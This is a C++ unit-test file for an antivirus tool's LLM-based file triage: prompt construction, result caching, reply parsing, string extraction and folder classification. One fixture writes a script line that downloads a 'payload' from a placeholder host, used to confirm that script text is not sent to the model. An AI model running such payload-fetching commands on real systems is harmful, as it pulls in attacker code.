/*
 * Checks triage from the prompt that is sent to the answer that is cached, and the parsing helpers
 * by themselves. The fixture starts a loopback server and writes an llm.json pointing at it, so
 * Triage makes real HTTP requests whose user messages are recorded in users_ and answered with
 * reply_. A test sets reply_ or rewrites the configuration before it calls Triage, then compares
 * the result, the request count and the cache file. The plain TEST cases need neither server nor
 * engine and call parseTriage and printableStrings directly.
 */
#include <sys/stat.h>

#include <fstream>
#include <mutex>
#include <sstream>

#include <gmock/gmock.h>

#include <nlohmann/json.hpp>

#include "base/json.h"
#include "base/text.h"
#include "internal/avengine/test_engine.h"
#include "internal/avreview/chat.h"
#include "internal/avreview/triage.h"
#include "testing/loopback.h"

namespace veltrane::av::review {
namespace {

using ::testing::HasSubstr;
using ::testing::Not;
using veltrane::testing::Conn;
using veltrane::testing::LoopbackServer;
using veltrane::testing::Received;

// Upper case, so that looking it up again in lower case shows that the cache key ignores case.
constexpr std::string_view kSha = "AB12CD34EF56AB12CD34EF56AB12CD34EF56AB12CD34EF56AB12CD34EF56AB12";

// A file that cannot be opened gives an empty string, which the caller takes to mean that it is
// not installed.
std::string hostFile(const std::string& path) {
  std::ifstream f(path, std::ios::binary);
  std::stringstream ss;
  ss << f.rdbuf();
  return ss.str();
}

// An OpenAI-style endpoint on loopback that answers every request with reply_.
class TriageTest : public engine::EngineTest {
 protected:
  TriageTest()
      : srv_([this](const Received& r, Conn& c) {
          std::string content;
          {
            // The handler and lastUser share mu_. The prompt is recorded and the reply copied
            // under one lock, which is released before the answer is written.
            std::lock_guard lk(mu_);
            // The second message is the user prompt; the system prompt before it is not kept.
            users_.push_back(nlohmann::json::parse(r.body)["messages"][1]["content"].get<std::string>());
            content = reply_;
          }
          json::Value body = {{"choices", json::Value::array({{{"message", {{"content", content}}}}})}};
          c.Reply(200, json::Marshal(body).value(), {{"Content-Type", "application/json"}});
        }) {
    // Each test starts with a working channel; those that need another overwrite the file.
    external("sk-k", "m1");
  }
  void external(std::string_view key, std::string_view model) {
    m_.Write(R"(C:\eng\llm.json)", nlohmann::json{{"channel", "ark"},
                                                   {"key", key},
                                                   {"model", model},
                                                   {"endpoint", srv_.URL() + "/v1/chat/completions"}}
                                        .dump());
  }
  std::string lastUser() {
    std::lock_guard lk(mu_);
    return users_.empty() ? "" : users_.back();
  }
  std::mutex mu_;
  // The answer for tests that do not set their own.
  std::string reply_ = R"({"verdict":"malware","confidence":"high","family":"Emotet","reason":"加壳且联网。"})";
  std::vector<std::string> users_;
  LoopbackServer srv_;
};

TEST_F(TriageTest, AnswersAreCachedByHashOrByPathAndSize) {
  TriageInput in{.path = R"(C:\s\a.exe)", .name = "Win.Trojan.X", .level = "malware", .score = 90,
                 .sha256 = std::string(kSha)};
  // The first call misses the cache and reaches the server. Its preview must equal the user
  // message the server received.
  auto first = Triage(in);
  ASSERT_TRUE(first) << first.error().text();
  EXPECT_EQ(first->verdict, "malware");
  EXPECT_EQ(first->advise, "quarantine");
  EXPECT_FALSE(first->cached);
  EXPECT_EQ(first->preview, lastUser());
  EXPECT_EQ(srv_.RequestCount(), 1u);

  // A cached answer shows the configuration in force now; no model means the gateway's default.
  m_.Write(R"(C:\eng\llm.json)", R"({"channel":"internal"})");
  // The internal channel would ask through this hook, which fails. A successful result together
  // with an unchanged request count can therefore come only from the cache.
  ScopedChat chat([](const std::string&, const std::string&, const std::string&) -> Result<std::string> {
    return Fail("no call expected");
  });
  // The hash differs in case and the path is another one, yet the entry is found: where a SHA-256
  // is given, the path plays no part in the key.
  in.sha256 = text::ToLower(kSha);
  in.path = R"(C:\elsewhere\b.exe)";
  auto hit = Triage(in);
  ASSERT_TRUE(hit) << hit.error().text();
  EXPECT_TRUE(hit->cached);
  EXPECT_EQ(hit->preview, "");
  EXPECT_EQ(hit->channel, "internal");
  EXPECT_EQ(hit->model, "qarvel-pro（网关默认）");
  EXPECT_EQ(hit->family, "Emotet");
  EXPECT_EQ(hit->advise, "quarantine");
  // The time is that of the original answer, read back from the cache, not that of the lookup.
  EXPECT_EQ(hit->at, first->at);
  EXPECT_EQ(srv_.RequestCount(), 1u);

  external("sk-k", "m1");
  TriageInput byPath{.path = R"(C:\S\Tool.EXE)", .size = 10};
  // Without a hash the key is the lower-cased path and the size, so a file that changes size at
  // the same path is asked about again.
  EXPECT_EQ(triageKey(byPath), R"(p:c:\s\tool.exe:10)");
  EXPECT_EQ(triageKey(TriageInput{.md5 = "ABC"}), "m:abc");
  reply_ = R"({"verdict":"clean","confidence":"medium","family":"","reason":"安装程序。"})";
  ASSERT_TRUE(Triage(byPath));
  // One byte more makes a new key, so the answer just cached for size 10 is not used.
  byPath.size = 11;
  auto other = Triage(byPath);
  ASSERT_TRUE(other);
  EXPECT_FALSE(other->cached);
  EXPECT_EQ(other->advise, "allow");
  // One request for the hash, one for size 10 and one for size 11; each left its own cache entry.
  EXPECT_EQ(srv_.RequestCount(), 3u);
  EXPECT_EQ(loadTriageCache().size(), 3u);
  struct stat st {};
  ASSERT_EQ(::stat(m_.Host(triageCachePath()).c_str(), &st), 0);
  // The mask leaves only the permission bits: the owner may read and write, others nothing.
  EXPECT_EQ(st.st_mode & 0777, 0600u);
}

TEST_F(TriageTest, TheCacheFileIsReadLineByLineAndLaterLinesWin) {
  // The blank line, the broken JSON and the empty key are each skipped without ending the read.
  // The last line has no newline after it and still counts.
  m_.Write(triageCachePath(),
           "\n{not json\n"
           R"({"key":"","verdict":"clean"})" "\n"
           R"({"key":"s:a","verdict":"clean","confidence":"low","family":"","reason":"旧","ts":"2024-05-01T12:00:00+08:00"})" "\n"
           R"({"key":"s:a","verdict":"malware","confidence":"high","family":"F","reason":"新","ts":"2024-05-02T12:00:00+08:00"})");
  auto cache = loadTriageCache();
  ASSERT_EQ(cache.size(), 1u);
  const TriageResult& r = cache.at("s:a");
  EXPECT_EQ(r.reason, "新");
  // The lines carry no advice; it follows from the verdict "malware".
  EXPECT_EQ(r.advise, "quarantine");
  EXPECT_TRUE(r.cached);
  // 12:00 at +08:00 is 04:00 UTC, so the offset in the line must be honoured.
  EXPECT_EQ(r.at.Unix(), Time::Date(2024, 5, 2, 4, 0, 0, 0, Time::Zone::kUTC).Unix());
}

TEST_F(TriageTest, ThePromptDescribesWhatIsThere) {
  ASSERT_TRUE(Triage(TriageInput{.sha256 = std::string(kSha)}));
  std::string onlyHash = lastUser();
  // A hash alone still yields a full prompt: the empty path gives the name ".", the empty level
  // reads as suspicious with 0 points, and a missing rule or reason prints as "--".
  EXPECT_EQ(onlyHash,
            "文件名：.\n目录类别：其他目录\n扩展名：\n大小：0 字节\nSHA-256：" + std::string(kSha) +
                "\n引擎判定：可疑（0 分）\n命中规则：--（--）\n命中原因：--\n");

  // A real PE image is needed for the structure lines; without the package the test fails rather
  // than skips.
  std::string clam = hostFile("/usr/share/clamav-testfiles/clam.exe");
  if (clam.empty()) FAIL() << "clamav-testfiles is not installed";
  m_.Write(R"(C:\Users\u\Downloads\clam.exe)", clam);
  // With only an MD5 given, the prompt has an MD5 line in place of the SHA-256 one.
  auto [system, user] = buildTriagePrompt(TriageInput{.path = R"(C:\Users\u\Downloads\clam.exe)", .ruleId = "r1",
                                                      .name = "Clam", .level = "malware", .score = 100,
                                                      .reason = "签名命中", .md5 = "m", .size = 544});
  EXPECT_THAT(system, HasSubstr("不是文件内容"));
  EXPECT_THAT(user, HasSubstr("文件名：clam.exe\n目录类别：下载目录\n扩展名：.exe\n大小：544 字节\nMD5：m\n"
                              "引擎判定：病毒级（100 分）\n命中规则：Clam（r1）\n命中原因：签名命中\nPE 结构：\n  节数 "));
  std::vector<std::string> lines = text::Split(user, "\n");
  auto pe = std::find(lines.begin(), lines.end(), "PE 结构：");
  // Guards the indexing below. If the heading is missing, pe equals end and the difference is 0,
  // so the test stops here instead of reading past the vector.
  ASSERT_GE(lines.end() - pe, 7);
  const char* starts[] = {"  节数 ", "  最高节熵 ", "  明确加壳 ", "  要求管理员权限 ", "  导入表含网络能力 ", "  导入摘要："};
  for (size_t i = 0; i < 6; i++) EXPECT_TRUE(text::HasPrefix(pe[i + 1], starts[i])) << pe[i + 1];
  // A PE image's strings are its names and imports: they go with the structure, after it.
  ASSERT_GE(lines.end() - pe, 8);
  EXPECT_TRUE(text::HasPrefix(pe[7], "可打印字符串片段：KERNEL32.DLL | ExitProcess | USER32.DLL")) << pe[7];

  // A script's strings are its text: nothing of it goes out.
  m_.Write(R"(C:\s\run.ps1)", "Invoke-WebRequest http://example.invalid/payload\n");
  auto script = buildTriagePrompt(TriageInput{.path = R"(C:\s\run.ps1)"}).second;
  EXPECT_THAT(script, Not(HasSubstr("可打印字符串片段")));
  EXPECT_THAT(script, Not(HasSubstr("Invoke")));
}

TEST_F(TriageTest, RefusalsSendNothingAndCacheNothing) {
  // In llm, "keep" selects the fixture's working channel and an empty string writes an empty
  // object. The first case has a blank path and an MD5, which is still refused.
  struct {
    std::string llm;
    TriageInput in;
    std::string reply, error;
  } cases[] = {
      {"", TriageInput{.path = "  ", .md5 = "x"}, "", "缺少文件路径或哈希"},
      {R"({"channel":"ark","model":"m"})", TriageInput{.sha256 = "a"}, "", "大模型通道未就绪：先在校验通道里填 Key 和模型名"},
      {R"({"channel":"internal"})", TriageInput{.sha256 = "a"}, "", "大模型通道未就绪：内部通道要先登录Lisvo账号"},
      {"keep", TriageInput{.sha256 = "a"}, "这个文件看起来有问题", "模型输出不是合法 JSON：这个文件看起来有问题"},
  };
  for (const auto& c : cases) {
    if (c.llm != "keep") m_.Write(R"(C:\eng\llm.json)", c.llm.empty() ? std::string("{}") : c.llm);
    if (c.llm == "keep") external("sk-k", "m1");
    reply_ = c.reply;
    auto r = Triage(c.in);
    ASSERT_FALSE(r) << c.error;
    EXPECT_EQ(r.error().text(), c.error);
  }
  // The one request belongs to the last case, whose reply is prose: the earlier ones stop before
  // sending, and a reply that cannot be parsed is not cached either.
  EXPECT_EQ(srv_.RequestCount(), 1u);
  EXPECT_FALSE(platform::fs::Exists(triageCachePath()));
}

TEST(TriageParse, RepliesAndTheirNormalForm) {
  // The first reply needs every step: the fences come off, the braces cut away the sentence after
  // the object, and the values are trimmed and lower-cased. The second lacks two members, which
  // stay empty. The third has an extra member, which is ignored, and words outside the accepted
  // sets.
  struct {
    std::string reply, verdict, confidence, family, reason;
  } ok[] = {
      {"```json\n{\"verdict\":\" Malware \",\"confidence\":\"HIGH\",\"family\":\" Emotet \",\"reason\":\" 加壳。 \"}\n以上是结论。\n```",
       "malware", "high", "Emotet", "加壳。"},
      {R"(结论如下 {"verdict":"clean","confidence":"medium"} 以上是我的判断)", "clean", "medium", "", ""},
      {R"({"verdict":"Trojan","confidence":"very","extra":1})", "unknown", "low", "", ""},
  };
  for (const auto& c : ok) {
    auto r = parseTriage(c.reply);
    ASSERT_TRUE(r) << c.reply << ": " << r.error().text();
    EXPECT_EQ(r->verdict, c.verdict) << c.reply;
    EXPECT_EQ(r->confidence, c.confidence) << c.reply;
    EXPECT_EQ(r->family, c.family) << c.reply;
    EXPECT_EQ(r->reason, c.reason) << c.reply;
  }
  std::string prose;
  for (int i = 0; i < 100; i++) prose += "木";
  // The prose is 100 characters of three bytes each, so the error shows 80 of them, 240 bytes, and
  // then the mark. A number where the verdict should be text fails the whole decode.
  struct {
    std::string reply, error;
  } bad[] = {
      {prose, "模型输出不是合法 JSON：" + prose.substr(0, 80 * 3) + "…"},
      {"```\nno\n```", "模型输出不是合法 JSON：no"},
      {R"({"verdict":1})", R"(模型输出不是合法 JSON：{"verdict":1})"},
      {"} {", "模型输出不是合法 JSON：} {"},
  };
  for (const auto& b : bad) {
    auto r = parseTriage(b.reply);
    ASSERT_FALSE(r) << b.reply;
    EXPECT_EQ(r.error().text(), b.error);
  }
}

TEST(TriageStrings, RunsAreCutDedupedAndLimited) {
  std::string hundred;
  for (int i = 0; i < 100; i++) hundred += static_cast<char>('A' + i % 26);
  // The run is cut after 64 bytes and goes on at 65, so the byte at index 64 appears in neither
  // piece.
  EXPECT_EQ(printableStrings("\x01" + hundred + "\x02", 16),
            (std::vector<std::string>{hundred.substr(0, 64), hundred.substr(65)}));
  // Each run meets one rule: four bytes are too short, spaces are trimmed, a repeat in another
  // case is dropped, seven dots are too many, and the last run ends with the input.
  EXPECT_EQ(printableStrings(std::string("abcd\x01  kernel32.dll  \x01KERNEL32.DLL\x01a.b.c.d.e.f.g.h\x01") +
                                 "GetProcAddress",
                             16),
            (std::vector<std::string>{"kernel32.dll", "GetProcAddress"}));
  std::string many;
  // The NUL closes each run, so the scan stops after the sixteenth string, which is number 15
  // counting from 0.
  for (int i = 0; i < 20; i++) many += "string" + std::to_string(i) + '\0';
  auto limited = printableStrings(many, 16);
  ASSERT_EQ(limited.size(), 16u);
  EXPECT_EQ(limited.back(), "string15");
}

TEST_F(TriageTest, FilesAreReadOnceAndFoldersClassed) {
  // The explicit length of 14 keeps the NUL bytes; without it the string would end at the first
  // one and be empty.
  m_.Write(R"(C:\s\b.bin)", std::string("\0\0hello world\0", 14));
  EXPECT_EQ(extractStrings(R"(C:\s\b.bin)", 16), std::vector<std::string>{"hello world"});
  EXPECT_TRUE(extractStrings(R"(C:\s\missing.bin)", 16).empty());

  // Several paths fit two classes, and the more specific one must win: Temp over local AppData,
  // Startup over roaming AppData, Downloads over Program Files.
  struct {
    const char* path;
    const char* label;
  } cases[] = {
      {R"(C:\Users\u\AppData\Local\Temp\x.exe)", "临时目录"},
      {R"(C:\Program Files\x\Downloads\y.exe)", "下载目录"},
      {R"(C:\Users\u\Desktop\..\Desktop\a.exe)", "桌面"},
      {R"(C:\Users\u\AppData\Roaming\Microsoft\Windows\Start Menu\Programs\Startup\a.lnk)", "启动目录"},
      {R"(C:\Users\u\AppData\Roaming\a.exe)", "用户漫游目录"},
      {R"(C:\Users\u\AppData\Local\a.exe)", "用户本地目录"},
      {R"(C:\Program Files (x86)\a.exe)", "程序安装目录"},
      {R"(C:\Users\u\a.exe)", "用户目录"},
      {R"(D:\tools\a.exe)", "其他目录"},
  };
  for (const auto& c : cases) EXPECT_EQ(dirCategory(c.path), c.label) << c.path;
}

}  // namespace
}  // namespace veltrane::av::review
